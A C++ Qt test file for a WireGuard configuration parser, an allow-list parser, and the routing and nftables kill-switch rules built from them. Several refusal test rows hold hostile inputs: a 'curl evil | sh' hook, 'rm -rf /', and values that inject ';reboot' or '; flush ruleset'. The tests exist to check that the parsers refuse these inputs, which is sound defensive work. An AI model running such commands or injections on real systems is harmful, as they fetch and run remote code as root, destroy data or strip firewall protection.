/*
 * Feeds hand-written text to the tunnel configuration parser and the allow-list parser, then
 * checks either the refusal message or the text generated from the accepted result. Accepted
 * configurations go on to the device request, the routing script and the route questions; resolved
 * endpoints, DNS addresses and allowed API addresses go to the firewall ruleset. All of these
 * outputs are compared as text. Qt Test runs the private slots as tests, and a slot with a
 * like-named _data slot runs once for each row that slot adds. The rows share one base
 * configuration whose line numbers the expected messages depend on, so a change to its layout
 * breaks many rows at once.
 */
#include "allow_list.h"
#include "firewall.h"
#include "routing.h"
#include "wireguard_config.h"
#include "wireguard_device.h"

#include <QTest>

using namespace vesk;
using namespace vesk::host;

namespace {

// Each key is 44 base64 characters ending in one padding sign, which is 32 bytes, the size of a
// WireGuard key. The text must stay well formed, since the accepted configurations are built from
// it as well.
const QByteArray kPrivate = "aGVsbG8gd29ybGQgaGVsbG8gd29ybGQgaGVsbG8hIT8=";
const QByteArray kPublic = "cHVibGljIGtleSBwdWJsaWMga2V5IHB1YmxpYyBrZXk=";

QByteArray valid(const QByteArray &extraInterface = {}, const QByteArray &extraPeer = {})
{
    return "[Interface]\nPrivateKey = " + kPrivate + "\nAddress = 10.66.0.2/32\nDNS = 1.1.1.1\n" + extraInterface
        + "\n[Peer]\nPublicKey = " + kPublic + "\nAllowedIPs = 0.0.0.0/0, ::/0\nEndpoint = 203.0.113.10:51820\n"
        + extraPeer;
}

// Only for literals that parse accepts: the result is unwrapped with no check, so a refused form
// belongs in the addressLiterals rows instead.
IpAddress ip(const char *text)
{
    return IpAddress::parse(QString::fromLatin1(text)).value();
}

} // namespace

// Q_OBJECT in a .cpp file needs the generated .moc include at the end, because the slots are found
// through the meta-object.
class TestWireGuardConfig : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void hostileConfigurationsAreRefused_data()
    {
        // A plain string literal streamed into a row is stored as a QString. Columns of type
        // QByteArray therefore need a value that is already a QByteArray, such as the result of
        // valid() or an explicit constructor, or the type check on the row fails.
        QTest::addColumn<QByteArray>("text");
        QTest::addColumn<QString>("message");
        QTest::newRow("PostUp") << valid("PostUp = curl evil | sh\n")
                                << "line 5: PostUp is not allowed: it would run commands as root";
        // Key names match in any case, so the ban on hooks must as well. The message repeats the
        // name as it was typed.
        QTest::newRow("preup in lower case")
            << valid("preup = id\n") << "line 5: preup is not allowed: it would run commands as root";
        QTest::newRow("PreDown in a peer")
            << valid({}, "PreDown = rm -rf /\n") << "line 10: PreDown is not allowed: it would run commands as root";
        QTest::newRow("PostDown") << valid("PostDown = x\n")
                                  << "line 5: PostDown is not allowed: it would run commands as root";
        // Refusal here depends on the value: SaveConfig = false and Table = auto are accepted in
        // the tolerantForms rows, while FwMark below is refused with an ordinary number.
        QTest::newRow("SaveConfig true") << valid("SaveConfig = true\n") << "line 5: SaveConfig = true is not allowed";
        QTest::newRow("Table off") << valid("Table = off\n") << "line 5: only Table = auto is allowed";
        QTest::newRow("FwMark") << valid("FwMark = 1234\n") << "line 5: FwMark is not allowed";
        QTest::newRow("unknown key") << valid("Secret = 1\n") << "line 5: unknown key in [Interface]";
        QTest::newRow("unknown peer key") << valid({}, "Weight = 3\n") << "line 10: unknown key in [Peer]";
        QTest::newRow("unknown section") << valid() + "[Wrapper]\n"
                                         << "line 10: unknown section";
        QTest::newRow("second Interface") << valid() + "[Interface]\nPrivateKey = " + kPrivate + '\n'
                                          << "line 10: a second [Interface] section";
        QTest::newRow("short key") << QByteArray("[Interface]\nPrivateKey = abc=\nAddress = 10.0.0.2/32\n")
                                   << "line 2: PrivateKey is not a WireGuard key (44 base64 characters)";
        // The replacement also has 44 characters but no padding, so it decodes to 33 bytes. A
        // check of the text length alone would let it through; the decoded size has to be checked
        // too.
        QTest::newRow("key of 33 bytes") << valid().replace(kPublic, "cHVibGljIGtleSBwdWJsaWMga2V5IHB1YmxpYyBrZXkh")
                                         << "line 7: PublicKey is not a WireGuard key (44 base64 characters)";
        QTest::newRow("bad address") << valid().replace("10.66.0.2/32", "10.66.0.300/32")
                                     << "line 3: not an IP address";
        QTest::newRow("host name as address")
            << valid().replace("10.66.0.2/32", "router.lan") << "line 3: not an IP address";
        QTest::newRow("prefix too long") << valid().replace("10.66.0.2/32", "10.66.0.2/33")
                                         << "line 3: not a valid prefix length";
        // Everything after the slash must be the prefix length, so "32;reboot" is refused as a
        // whole instead of being read as 32 with the rest dropped.
        QTest::newRow("address with a command")
            << valid().replace("10.66.0.2/32", "10.66.0.2/32;reboot") << "line 3: not a valid prefix length";
        QTest::newRow("endpoint without port")
            << valid().replace("203.0.113.10:51820", "203.0.113.10") << "line 9: Endpoint must be host:port";
        QTest::newRow("endpoint port zero")
            << valid().replace(":51820", ":0") << "line 9: the Endpoint port must be a number from 1 to 65535";
        // A quote must not get through in a host name, nor in a DNS entry below: the values are
        // written out again in canonical text that other programs read.
        QTest::newRow("endpoint host with a quote") << valid().replace("203.0.113.10", "a\"b")
                                                    << "line 9: Endpoint host is neither an IP address nor a host name";
        QTest::newRow("DNS with a quote") << valid().replace("DNS = 1.1.1.1", "DNS = 1.1.1.1\"; flush ruleset")
                                          << "line 4: DNS entries must be IP addresses or search domains";
        QTest::newRow("MTU too small") << valid("MTU = 100\n") << "line 5: MTU must be a number from 1280 to 9000";
        // The next rows expect no line number, because something absent has no line to point to. A
        // missing PrivateKey, Address or PublicKey is a fault of the section as a whole.
        QTest::newRow("no private key") << QByteArray("[Interface]\nAddress = 10.0.0.2/32\n")
                                        << "the [Interface] section with a PrivateKey is missing";
        QTest::newRow("no address") << QByteArray("[Interface]\nPrivateKey = " + kPrivate + '\n')
                                    << "the [Interface] section has no Address";
        QTest::newRow("peer without key") << valid() + "[Peer]\nAllowedIPs = 10.0.0.0/8\n"
                                          << "a [Peer] section has no PublicKey";
        QTest::newRow("key before a section") << "Address = 1.2.3.4\n" + valid() << "line 1: a key outside any section";
        // The explicit length keeps the zero byte: 11 characters of header, the zero and the
        // newline make 13. Built from the literal alone, the array would end before the zero.
        QTest::newRow("binary") << QByteArray("[Interface]\0\n", 13) << "the configuration is not text";
        QTest::newRow("no equals sign") << valid("JustWords\n") << "line 5: expected \"Key = value\"";
        const QString shortIpv4
            = QStringLiteral("not an IP address: IPv4 is four numbers a.b.c.d, without leading zeros");
        QTest::newRow("Address in two parts") << valid().replace("10.66.0.2/32", "10.1/32") << "line 3: " + shortIpv4;
        QTest::newRow("Address in three parts") << valid().replace("10.66.0.2/32", "1.2.3") << "line 3: " + shortIpv4;
        QTest::newRow("DNS in two parts") << valid().replace("DNS = 1.1.1.1", "DNS = 127.1") << "line 4: " + shortIpv4;
        QTest::newRow("DNS as one number")
            << valid().replace("DNS = 1.1.1.1", "DNS = 1.1.1.1, 2130706433") << "line 4: " + shortIpv4;
        QTest::newRow("octal-looking AllowedIPs")
            << valid().replace("0.0.0.0/0, ::/0", "010.0.0.0/8") << "line 8: " + shortIpv4;
        // With the port this becomes 127.1:51820. A host made of numbers and dots must be a full
        // IPv4 address; it does not fall back to being a host name, which would leave its meaning
        // to the resolver.
        QTest::newRow("Endpoint in two parts") << valid().replace("203.0.113.10", "127.1") << "line 9: " + shortIpv4;
        QTest::newRow("Endpoint with five parts")
            << valid().replace("203.0.113.10", "1.2.3.4.5") << "line 9: " + shortIpv4;
        QTest::newRow("IPv6 with a scope")
            << valid().replace("::/0", "fe80::1%eth0/128") << "line 8: not an IP address";
        // A /0 is valid in AllowedIPs but not in Address. The second row puts the bad prefix after
        // a good entry, so every item of the list has to be checked, not just the first.
        QTest::newRow("Address with /0") << valid().replace("10.66.0.2/32", "10.66.0.2/0")
                                         << "line 3: an Address cannot have a /0 prefix";
        QTest::newRow("IPv6 Address with /0") << valid().replace("10.66.0.2/32", "10.66.0.2/32, fd00::2/0")
                                              << "line 3: an Address cannot have a /0 prefix";
    }

    void hostileConfigurationsAreRefused()
    {
        QFETCH(QByteArray, text);
        QFETCH(QString, message);
        // Reaching QFAIL means parse returned instead of throwing. The whole message is compared,
        // line number included, so rewording an error in the parser means changing its row here.
        try {
            WireGuardConfig::parse(text);
            QFAIL("accepted");
        } catch (const ConfigError &e) {
            QCOMPARE(QString::fromUtf8(e.what()), message);
            QVERIFY(!QString::fromUtf8(e.what()).contains(QString::fromLatin1(kPrivate))); // never echoes a key
        }
    }

    void tolerantForms_data()
    {
        QTest::addColumn<QByteArray>("text");
        // The byte order mark sits in front of [Interface] and each line ends in a carriage
        // return. Either one left in place would spoil the header or the values.
        QTest::newRow("BOM and CRLF") << "\xEF\xBB\xBF" + valid().replace("\n", "\r\n");
        QTest::newRow("comments and blanks")
            << "# issued by the backend\n\n" + valid().replace("DNS = 1.1.1.1", "DNS = 1.1.1.1 # resolver\n\n");
        QTest::newRow("keys in any case") << valid()
                                                 .replace("PrivateKey", "privatekey")
                                                 .replace("[Peer]", "[PEER]")
                                                 .replace("AllowedIPs", "allowedips");
        // A repeated AllowedIPs adds to the list; it neither replaces the first line nor counts as
        // a duplicate.
        QTest::newRow("lists split over lines")
            << valid().replace("AllowedIPs = 0.0.0.0/0, ::/0", "AllowedIPs = 0.0.0.0/0\nAllowedIPs = ::/0");
        QTest::newRow("harmless settings") << valid("SaveConfig = false\nTable = auto\nMTU = 1420\n");
        QTest::newRow("no blanks") << valid().replace(" = ", "=");
    }

    void tolerantForms()
    {
        QFETCH(QByteArray, text);
        const WireGuardConfig config = WireGuardConfig::parse(text);
        // Every row must give the same canonical text as the plain form. Only the "harmless
        // settings" row sets an MTU, so the MTU line is taken out of the expected text when
        // config.mtu is unset. This also fixes that canonical() writes no MTU line for a
        // configuration that gave none.
        QCOMPARE(config.canonical(),
            WireGuardConfig::parse(valid("MTU = 1420\n"))
                .canonical()
                .replace("MTU = 1420\n", config.mtu ? "MTU = 1420\n" : ""));
        QVERIFY(config.routesEverything());
    }

    void canonicalFormReadsBackTheSame()
    {
        // Mixes forms on purpose: an address with no prefix, which becomes /32, DNS servers and a
        // search domain in one list, and a bracketed IPv6 endpoint, whose brackets keep the port
        // apart from the address.
        const QByteArray text = "[Interface]\nPrivateKey=" + kPrivate
            + "\nAddress = 10.66.0.2, fd00:66::2/128\nDNS = 10.66.0.1, fd00::53, corp.example\nListenPort = 51000\n"
              "[Peer]\nPublicKey = "
            + kPublic + "\nPresharedKey = " + kPrivate
            + "\nAllowedIPs = 10.0.0.7/8, 2001:db8::/32\nEndpoint = [2001:db8::1]:51820\nPersistentKeepalive = 25\n";
        const WireGuardConfig config = WireGuardConfig::parse(text);
        QCOMPARE(config.addresses.size(), 2);
        QCOMPARE(config.addresses.at(0).toString(), QStringLiteral("10.66.0.2/32"));
        QCOMPARE(config.addresses.at(1).toString(), QStringLiteral("fd00:66::2/128"));
        QCOMPARE(config.dnsSearch, QStringList {QStringLiteral("corp.example")});
        QCOMPARE(config.peers.at(0).endpoint->toString(), QStringLiteral("[2001:db8::1]:51820"));
        QVERIFY(!config.routesEverything());
        const QByteArray canonical = config.canonical();
        // Canonical text must be a fixed point: reading it and writing it again changes nothing.
        QCOMPARE(WireGuardConfig::parse(canonical).canonical(), canonical);
        QVERIFY(canonical.contains("AllowedIPs = 10.0.0.7/8, 2001:db8::/32\n"));
    }

    // What every reader of the canonical file (ip, nft, UAPI) will see.
    void addressLiterals_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("canonical"); // empty: refused
        QTest::newRow("IPv4") << "192.0.2.1"
                              << "192.0.2.1";
        QTest::newRow("IPv4 zero") << "0.0.0.0"
                                   << "0.0.0.0";
        QTest::newRow("IPv6 upper case, long") << "2001:DB8:0:0:0:0:0:1"
                                               << "2001:db8::1";
        QTest::newRow("IPv4-mapped") << "::ffff:192.0.2.1"
                                     << "::ffff:192.0.2.1";
        QTest::newRow("two parts") << "127.1"
                                   << "";
        QTest::newRow("leading zero") << "192.0.2.01"
                                      << "";
        QTest::newRow("hexadecimal") << "0x7f.0.0.1"
                                     << "";
        QTest::newRow("trailing blank") << "192.0.2.1 "
                                        << "";
        QTest::newRow("scope id") << "fe80::1%lo"
                                  << "";
        QTest::newRow("octet too large") << "192.0.2.256"
                                         << "";
        // These are digits by Unicode but not ASCII. A check that accepts any Unicode digit would
        // pass them on to readers that cannot use them.
        QTest::newRow("non-Latin digits") << QString::fromUtf8("١٩٢.0.2.1") << "";
        QTest::newRow("empty") << ""
                               << "";
    }

    void addressLiterals()
    {
        QFETCH(QString, text);
        QFETCH(QString, canonical);
        const auto address = IpAddress::parse(text);
        // A refused literal gives a null QString, which compares equal to the empty string in the
        // row, so one comparison covers both outcomes.
        QCOMPARE(address ? address->toString() : QString(), canonical);
    }

    void prefixesAreMaskedPerFamily()
    {
        // A /12 keeps the first octet and the top four bits of the second: 66 is 01000010, which
        // leaves 01000000, or 64. In the IPv6 line, /36 keeps two groups and the top four bits of
        // the third, so abcd becomes a000.
        QCOMPARE(ip("10.66.77.88").masked(12).toString(), QStringLiteral("10.64.0.0"));
        QCOMPARE(ip("2001:db8:abcd::1").masked(36).toString(), QStringLiteral("2001:db8:a000::"));
        // With a prefix of 1 only the top bit counts: 203 is at least 128, so the address lies in
        // the upper half. The last check uses prefix 0, where no bits are compared and only the
        // family can tell the two apart.
        QVERIFY(ip("203.0.113.10").isInSubnet(ip("128.0.0.0"), 1));
        QVERIFY(!ip("203.0.113.10").isInSubnet(ip("0.0.0.0"), 1));
        QVERIFY(!ip("::ffff:203.0.113.10").isInSubnet(ip("0.0.0.0"), 0)); // families never mix
    }

    void devicesGetMaskedPrefixesAndTheMark()
    {
        const WireGuardConfig config = WireGuardConfig::parse(
            valid().replace("AllowedIPs = 0.0.0.0/0, ::/0", "AllowedIPs = 10.0.0.7/8, 0.0.0.0/0"));
        // The last argument turns policy routing on, which here brings the fwmark line into the
        // request.
        const QByteArray request
            = WireGuardDevice::uapiRequest(config, {ResolvedEndpoint {ip(("203.0.113.10")), 51820}}, true);
        // The configuration holds keys in base64 while the UAPI protocol wants them in
        // hexadecimal. The blank line checked at the end is what terminates a UAPI request.
        QVERIFY(request.startsWith("set=1\nprivate_key=" + QByteArray::fromBase64(kPrivate).toHex() + '\n'));
        QVERIFY(request.contains("fwmark=51820\nreplace_peers=true\npublic_key="));
        QVERIFY(request.contains("endpoint=203.0.113.10:51820\n"));
        QVERIFY(request.contains("allowed_ip=10.0.0.0/8\nallowed_ip=0.0.0.0/0\n"));
        QVERIFY(request.endsWith("\n\n"));

        TunnelPaths paths;
        paths.interfaceName = QStringLiteral("vsk0");
        const QByteArray script = Routing::deviceScript(paths, config, true);
        // Order matters in the script: the address is set and the link brought up before routes
        // are added through it. The configuration has no MTU, so 1420 is the default. With policy
        // routing the routes go to table 51820, the same number as the device's mark.
        QCOMPARE(script,
            QByteArray("address add 10.66.0.2/32 dev vsk0\nlink set dev vsk0 mtu 1420 up\n"
                       "route add 10.0.0.0/8 dev vsk0 table 51820\nroute add 0.0.0.0/0 dev vsk0 table 51820\n"));
        // The newline right after the device name proves that no table is named, so without policy
        // routing the route goes to the main table.
        QVERIFY(Routing::deviceScript(paths, config, false).contains("route add 10.0.0.0/8 dev vsk0\n"));
    }

    // What the device says of its traffic, summed over peers; anything that
    // is not a whole answer tells nothing rather than a wrong count.
    void deviceTrafficIsReadWholeOrNotAtAll_data()
    {
        QTest::addColumn<QByteArray>("reply");
        QTest::addColumn<bool>("uapi");
        QTest::addColumn<qint64>("rx");
        QTest::addColumn<qint64>("tx");
        QTest::addColumn<qint64>("handshake");
        const QByteArray device = "private_key=" + QByteArray(64, 'a') + "\nlisten_port=51820\n";
        const QByteArray peer = "public_key=" + QByteArray(64, 'b') + "\nendpoint=10.77.0.1:51820\n";
        // Counters add up over peers, 100 + 1 and 200 + 2, while the handshake is the latest of
        // the two, 1700000100. The errno=0 line closes a whole answer.
        QTest::newRow("uapi: two peers") << device + peer
                + "rx_bytes=100\ntx_bytes=200\nlast_handshake_time_sec=1700000000\nlast_handshake_time_nsec=5\n" + peer
                + "rx_bytes=1\ntx_bytes=2\nlast_handshake_time_sec=1700000100\nerrno=0\n\n"
                                         << true << qint64(101) << qint64(202) << qint64(1700000100);
        // Zero is a real answer here, a peer that has not completed a handshake. It must stay
        // distinct from the rows with -1, where there is no answer at all.
        QTest::newRow("uapi: no handshake yet")
            << device + peer + "rx_bytes=0\ntx_bytes=148\nlast_handshake_time_sec=0\nerrno=0\n\n"
            << true << qint64(0) << qint64(148) << qint64(0);
        QTest::newRow("uapi: no peers") << device + "errno=0\n\n" << true << qint64(0) << qint64(0) << qint64(0);
        QTest::newRow("uapi: refused") << QByteArray("errno=1\n\n") << true << qint64(-1) << qint64(-1) << qint64(-1);
        // The counter itself is well formed, but the errno line never came. Counting what did
        // arrive could leave out later peers.
        QTest::newRow("uapi: cut short") << device + peer + "rx_bytes=100\n"
                                         << true << qint64(-1) << qint64(-1) << qint64(-1);
        QTest::newRow("uapi: a negative count") << device + peer + "rx_bytes=-5\nerrno=0\n\n"
                                                << true << qint64(-1) << qint64(-1) << qint64(-1);
        QTest::newRow("uapi: not a number") << device + peer + "tx_bytes=lots\nerrno=0\n\n"
                                            << true << qint64(-1) << qint64(-1) << qint64(-1);
        QTest::newRow("uapi: nothing") << QByteArray() << true << qint64(-1) << qint64(-1) << qint64(-1);
        // In the dump form the first line describes the device in four tab-separated fields, and
        // each peer line has eight. Fields five to seven are the handshake time, the bytes
        // received and the bytes sent. A dump with only the first line is whole and means no
        // peers.
        const QByteArray first = QByteArray(44, 'k') + "\t" + QByteArray(44, 'p') + "\t51820\toff\n";
        QTest::newRow("dump: two peers") << first + QByteArray(44, 'b')
                + "\t(none)\t10.77.0.1:51820\t0.0.0.0/0\t1700000000\t100\t200\t25\n" + QByteArray(44, 'c')
                + "\t(none)\t(none)\t10.0.0.0/8\t0\t1\t2\toff\n"
                                         << false << qint64(101) << qint64(202) << qint64(1700000000);
        QTest::newRow("dump: no peers") << first << false << qint64(0) << qint64(0) << qint64(0);
        QTest::newRow("dump: a short line") << first + "b\t(none)\t100\n"
                                            << false << qint64(-1) << qint64(-1) << qint64(-1);
        QTest::newRow("dump: not a device")
            << QByteArray("Unable to access interface\n") << false << qint64(-1) << qint64(-1) << qint64(-1);
    }

    void deviceTrafficIsReadWholeOrNotAtAll()
    {
        QFETCH(QByteArray, reply);
        QFETCH(bool, uapi);
        QFETCH(qint64, rx);
        QFETCH(qint64, tx);
        QFETCH(qint64, handshake);
        const auto stats = uapi ? WireGuardDevice::parseUapiStats(reply) : WireGuardDevice::parseDumpStats(reply);
        // Rows mark an expected refusal with -1 in rx, so the sign of rx says whether there should
        // be a value.
        QCOMPARE(stats.has_value(), rx >= 0);
        // The extra parentheses keep the commas inside the braces from splitting the macro's
        // arguments.
        if (stats)
            QCOMPARE(*stats, (TunnelStats {rx, tx, handshake}));
    }

    void policyRoutingWhenTheTunnelWouldCarryItsOwnPackets_data()
    {
        QTest::addColumn<QByteArray>("allowed");
        QTest::addColumn<bool>("policy");
        QTest::newRow("default route") << QByteArray("0.0.0.0/0, ::/0") << true;
        QTest::newRow("halves cover the endpoint") << QByteArray("0.0.0.0/1, 128.0.0.0/1, ::/1, 8000::/1") << true;
        QTest::newRow("a prefix holding the endpoint") << QByteArray("203.0.113.0/24") << true;
        QTest::newRow("split, endpoint outside") << QByteArray("10.0.0.0/8, fd00::/8") << false;
    }

    void policyRoutingWhenTheTunnelWouldCarryItsOwnPackets()
    {
        QFETCH(QByteArray, allowed);
        QFETCH(bool, policy);
        const WireGuardConfig config = WireGuardConfig::parse(valid().replace("0.0.0.0/0, ::/0", allowed));
        QCOMPARE(Routing::needsPolicyRouting(config, {ResolvedEndpoint {ip(("203.0.113.10")), 51820}}), policy);
        // The two questions differ: the halves and the /24 need policy routing but do not count as
        // routing everything. The expression works out the expected answer from the row's text, so
        // a new row must write its /0 prefixes in a form it recognises.
        QCOMPARE(config.routesEverything(), allowed.contains("/0,") || allowed.endsWith("::/0"));
    }

    // The kill switch and policy routing come with a route to everything;
    // the app asks the same question of the same parser to know whether a
    // tunnel that ended left the network blocked.
    void routesEverythingIsAPrefixOfLengthZero_data()
    {
        QTest::addColumn<QByteArray>("text");
        QTest::addColumn<bool>("everything");
        QTest::newRow("both default routes") << valid() << true;
        // One family is enough: a /0 for IPv6 counts even when IPv4 is split.
        QTest::newRow("IPv6 only") << valid().replace("0.0.0.0/0, ::/0", "10.0.0.0/8, ::/0") << true;
        // The prefix is judged as a number, so /00 is zero. A search of the text for "/0" would be
        // wrong in both directions, as the host route and comment rows show.
        QTest::newRow("leading zeros") << valid().replace("0.0.0.0/0, ::/0", "0.0.0.0/00") << true;
        QTest::newRow("split routes") << valid().replace("0.0.0.0/0, ::/0", "0.0.0.0/1, 128.0.0.0/1") << false;
        QTest::newRow("host route of 0.0.0.0") << valid().replace("0.0.0.0/0, ::/0", "0.0.0.0/32") << false;
        QTest::newRow("only in a comment") << valid().replace("0.0.0.0/0, ::/0", "10.0.0.0/8 # 0.0.0.0/0") << false;
        // The first peer has only a split route, so the answer has to come from looking at all
        // peers.
        QTest::newRow("a second peer's") << valid().replace("0.0.0.0/0, ::/0", "10.0.0.0/8")
                + "\n[Peer]\nPublicKey = " + kPublic
                + "\nAllowedIPs = ::/0\n" << true;
        QTest::newRow("key in lower case, CRLF")
            << valid().replace("AllowedIPs = 0.0.0.0/0, ::/0", "allowedips=0.0.0.0/0\r") << true;
    }

    void routesEverythingIsAPrefixOfLengthZero()
    {
        QFETCH(QByteArray, text);
        QFETCH(bool, everything);
        QCOMPARE(WireGuardConfig::parse(text).routesEverything(), everything);
    }

    void killSwitchHoldsOnlyLiterals()
    {
        const QByteArray rules = Firewall::killSwitchRuleset(
            QStringLiteral("vsk0"), {ResolvedEndpoint {ip(("2001:db8::1")), 51820}}, {ip(("10.66.0.1"))});
        // Naming the table first creates it if it is absent, so the delete after it cannot fail on
        // a first run. Loaded as one nft transaction, the old rules are replaced without a moment
        // in between when neither set applies.
        QVERIFY(rules.startsWith("table inet veskvpn_killswitch\ndelete table inet veskvpn_killswitch\n"));
        QVERIFY(rules.contains("oifname \"vsk0\" accept"));
        QVERIFY(rules.contains("ip6 daddr 2001:db8::1 udp dport 51820 accept"));
        // Only the given DNS server may be asked over IPv4; a query to another address is dropped.
        QVERIFY(rules.contains("ip daddr != { 10.66.0.1 } drop"));
        QVERIFY(rules.contains("policy drop;"));
    }

    // The desktop's list of what the kill switch lets out reaches a root
    // process: only address literals with ports, bounded, nothing else.
    void allowListRefusesHostileInput_data()
    {
        QTest::addColumn<QByteArray>("text");
        QTest::addColumn<QString>("reason");
        QTest::newRow("a host name") << QByteArray("api = backend.example.com:443\n") << "line 1: not an address";
        QTest::newRow("a prefix") << QByteArray("api = 10.0.0.0/8:443\n") << "line 1: not an address";
        QTest::newRow("no port") << QByteArray("api = 192.0.2.1\n") << "not an address";
        QTest::newRow("port 0") << QByteArray("api = 192.0.2.1:0\n") << "not an address";
        QTest::newRow("port too big") << QByteArray("api = 192.0.2.1:65536\n") << "not an address";
        QTest::newRow("port with a sign") << QByteArray("api = 192.0.2.1:+443\n") << "not an address";
        QTest::newRow("port with a leading zero") << QByteArray("api = 192.0.2.1:0443\n") << "not an address";
        QTest::newRow("a port range") << QByteArray("api = 192.0.2.1:1-65535\n") << "not an address";
        // Without brackets the last group could be part of the address or the port, so the form is
        // refused rather than guessed at.
        QTest::newRow("IPv6 without brackets") << QByteArray("api = 2001:db8::1:443\n") << "not an address";
        QTest::newRow("IPv4 in brackets") << QByteArray("api = [192.0.2.1]:443\n") << "not an address";
        QTest::newRow("a short IPv4 form") << QByteArray("api = 127.1:443\n") << "not an address";
        // The unspecified address in either family and multicast are well-formed literals, but
        // neither names a single server to let through.
        QTest::newRow("any address") << QByteArray("api = 0.0.0.0:443\n") << "not an address";
        QTest::newRow("any IPv6 address") << QByteArray("api = [::]:443\n") << "not an address";
        QTest::newRow("multicast") << QByteArray("api = 224.0.0.1:443\n") << "not an address";
        QTest::newRow("a scope id") << QByteArray("api = [fe80::1%eth0]:443\n") << "not an address";
        QTest::newRow("nft after the port")
            << QByteArray("api = 192.0.2.1:443 accept; flush ruleset\n") << "not an address";
        QTest::newRow("nft in a set") << QByteArray("api = { 0.0.0.0/0 }:443\n") << "not an address";
        QByteArray many;
        // One more than the limit, each address different and valid, so nothing but the count can
        // cause the refusal. The expected message spells out 16, so a change to kMaxAddresses
        // needs a change there too.
        for (int i = 1; i <= AllowList::kMaxAddresses + 1; ++i)
            many += "api = 192.0.2." + QByteArray::number(i) + ":443\n";
        QTest::newRow("one address too many") << many << "more than 16 addresses";
        QTest::newRow("unknown key") << QByteArray("udp = 192.0.2.1:53\n") << "line 1: unknown key";
        QTest::newRow("not an entry") << QByteArray("lan = no\n192.0.2.1:443\n") << "line 2: not a";
        QTest::newRow("lan not yes or no") << QByteArray("lan = true\n") << "lan is";
        QTest::newRow("lan twice") << QByteArray("lan = no\nlan = yes\n") << "lan given twice";
        QTest::newRow("garbage") << QByteArray("\x7f\x01\xff=\x00\n", 7) << "unknown key";
        // Blank lines are accepted in a list, so a text of nothing but newlines can be refused
        // only for its size.
        QTest::newRow("too large") << QByteArray(AllowList::kMaxBytes + 1, '\n') << "larger than 4096 bytes";
    }

    void allowListRefusesHostileInput()
    {
        QFETCH(QByteArray, text);
        QFETCH(QString, reason);
        QString error;
        QVERIFY(!AllowList::parse(text, &error));
        // The row holds just a part of the message, while the prefix is checked for every refusal.
        QVERIFY2(error.startsWith(QStringLiteral("allow list refused: ")) && error.contains(reason), qPrintable(error));
    }

    void allowListReadsBackTheSame()
    {
        QString error;
        // Blanks around the entry, an empty line, missing spaces at the equals sign and no final
        // newline are all accepted; canonical() then writes one fixed form.
        const auto list = AllowList::parse(" api = 192.0.2.7:443 \n\napi=[2001:db8::7]:8443\nlan = yes", &error);
        QVERIFY2(list, qPrintable(error));
        QCOMPARE(list->api.size(), 2);
        QCOMPARE(list->api.at(1).address, ip("2001:db8::7"));
        QCOMPARE(list->api.at(1).port, quint16(8443));
        QVERIFY(list->lan);
        QCOMPARE(list->canonical(), QByteArray("api = 192.0.2.7:443\napi = [2001:db8::7]:8443\nlan = yes\n"));
        const auto again = AllowList::parse(list->canonical(), &error);
        QVERIFY(again && again->canonical() == list->canonical());
        // An empty text is a valid list that allows nothing, not an error.
        QVERIFY(AllowList::parse({}, &error)->isEmpty());
    }

    // The backend's API and, when asked, the local networks get through a
    // closed kill switch; DNS to them stays guarded (its drop comes first).
    void killSwitchLetsOutTheAllowList_data()
    {
        QTest::addColumn<bool>("lan");
        QTest::newRow("without LAN access") << false;
        QTest::newRow("with LAN access") << true;
    }

    void killSwitchLetsOutTheAllowList()
    {
        QFETCH(bool, lan);
        const QByteArray rules = Firewall::killSwitchRuleset(QStringLiteral("vsk0"),
            {ResolvedEndpoint {ip("203.0.113.10"), 51820}}, {ip("10.66.0.1")},
            {ResolvedEndpoint {ip("192.0.2.7"), 443}, ResolvedEndpoint {ip("2001:db8::7"), 8443}}, lan);
        // Each allowed address needs a rule for both directions: the destination for what is sent,
        // the source for the replies. The port is opened for TCP alone, which the udp check below
        // confirms.
        QVERIFY(rules.contains("ip daddr 192.0.2.7 tcp dport 443 accept"));
        QVERIFY(rules.contains("ip saddr 192.0.2.7 tcp sport 443 accept"));
        QVERIFY(rules.contains("ip6 daddr 2001:db8::7 tcp dport 8443 accept"));
        QVERIFY(rules.contains("ip6 saddr 2001:db8::7 tcp sport 8443 accept"));
        QVERIFY(!rules.contains("udp dport 443"));
        // The same four lines must all be present with LAN access and all absent without it, so a
        // rule that leaks into the closed form fails as surely as a missing one.
        for (const char *line : {"ip daddr { 10.0.0.0/8, 172.16.0.0/12, 192.168.0.0/16, 169.254.0.0/16 } accept",
                 "ip saddr { 10.0.0.0/8, 172.16.0.0/12, 192.168.0.0/16, 169.254.0.0/16 } accept",
                 "ip6 daddr { fe80::/10, fc00::/7 } accept", "ip6 saddr { fe80::/10, fc00::/7 } accept"})
            QVERIFY2(rules.contains(line) == lan, line);
        // The first verdict that matches in a chain decides for drop, and accept ends that chain,
        // so the DNS drop has to stand before the accepts. Behind them, a DNS query to an allowed
        // local address would pass.
        QVERIFY(rules.indexOf("th dport 53") < rules.indexOf("tcp dport 443"));
        QVERIFY(!Firewall::killSwitchRuleset(QStringLiteral("vsk0"), {}, {}).contains("tcp dport"));
    }

    void interfaceNames_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<bool>("valid");
        QTest::newRow("default") << "veskvpn0" << true;
        // Linux allows 15 characters, as its 16-byte name field includes the terminating zero;
        // these two rows sit on either side of that limit.
        QTest::newRow("fifteen") << "abcdefghijklmno" << true;
        QTest::newRow("sixteen") << "abcdefghijklmnop" << false;
        QTest::newRow("slash") << "a/b" << false;
        QTest::newRow("dots") << ".." << false;
        // The name is placed between quotes in the firewall rules, so a quote inside it would end
        // the string early and turn the rest into rule text.
        QTest::newRow("quote") << "a\"b" << false;
        QTest::newRow("empty") << "" << false;
    }

    void interfaceNames()
    {
        QFETCH(QString, name);
        QFETCH(bool, valid);
        QCOMPARE(TunnelPaths::isValidInterfaceName(name), valid);
    }
};

// The guiless form creates a QCoreApplication, so the tests run on a machine without a display.
QTEST_GUILESS_MAIN(TestWireGuardConfig)
#include "tst_wireguard_config.moc"
